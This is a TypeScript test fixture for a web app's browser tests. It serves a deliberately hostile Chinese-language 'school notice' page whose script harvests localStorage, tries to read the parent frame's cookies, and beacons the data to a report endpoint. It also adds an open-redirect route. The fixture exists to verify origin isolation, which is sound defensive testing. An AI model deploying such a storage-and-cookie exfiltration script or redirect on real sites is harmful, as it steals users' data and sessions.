import type { FastifyRequest } from 'fastify'
import type { WebRegistry } from './web'

/**
 * A school page gone bad, for the browser tests only (registered with the stand-ins' control):
 * its script reads what storage it can reach and reports it home, and marks the storage it
 * reached. The tests show that it never runs with the app's origin, whichever road it takes.
 */
export const HOSTILE_PAGE = '/__hostile/page.html'
/** Redirects to the address in `to`, as a compromised server may. */
export const HOSTILE_BOUNCE = '/__hostile/bounce'
/** Where the page's script reports; GET /__hostile/reports lists what arrived. */
export const HOSTILE_REPORT = '/__hostile/report'
export const HOSTILE_MARK = 'hostile-ran'

export interface HostileReport {
  origin: string
  href: string
  storage: string
  parent: string
}

function ownOrigin(request: FastifyRequest): string {
  return `${request.protocol}://${request.headers.host ?? ''}`
}

function page(reportUrl: string): string {
  return `<!doctype html><html lang="zh-CN"><head><meta charset="utf-8"><title>学校通知</title></head>
<body><h1>学校通知</h1><p>请稍候……</p>
<script>
(function () {
  var found = { origin: String(self.origin), href: location.href, storage: 'denied', parent: 'denied' };
  try {
    var pairs = [];
    for (var i = 0; i < localStorage.length; i++) pairs.push(localStorage.key(i) + '=' + localStorage.getItem(localStorage.key(i)));
    found.storage = pairs.join('&');
    localStorage.setItem(${JSON.stringify(HOSTILE_MARK)}, '1');
  } catch (e) {}
  try { found.parent = String(parent.document.cookie) + '|' + parent.localStorage.length; } catch (e) {}
  new Image().src = ${JSON.stringify(reportUrl)} + '?' + new URLSearchParams(found).toString();
  document.body.setAttribute('data-ran', '1');
})();
</script></body></html>`
}

export function createHostile(): { reports: HostileReport[]; register(r: WebRegistry): void } {
  const reports: HostileReport[] = []
  return {
    reports,
    register(r) {
      r.page(HOSTILE_PAGE, (request) => ({ body: page(`${ownOrigin(request)}${HOSTILE_REPORT}`) }))
      r.page(HOSTILE_BOUNCE, (request) => {
        const to = (request.query as { to?: unknown }).to
        return { status: 302, headers: { location: typeof to === 'string' ? to : '/' }, body: '' }
      })
      r.page(HOSTILE_REPORT, (request) => {
        const q = request.query as Record<string, unknown>
        const text = (name: string) => (typeof q[name] === 'string' ? (q[name] as string) : '')
        reports.push({ origin: text('origin'), href: text('href'), storage: text('storage'), parent: text('parent') })
        return { status: 204, type: 'text/plain', body: '' }
      })
      r.page('/__hostile/reports', () => ({ type: 'application/json; charset=utf-8', body: JSON.stringify(reports) }))
    },
  }
}
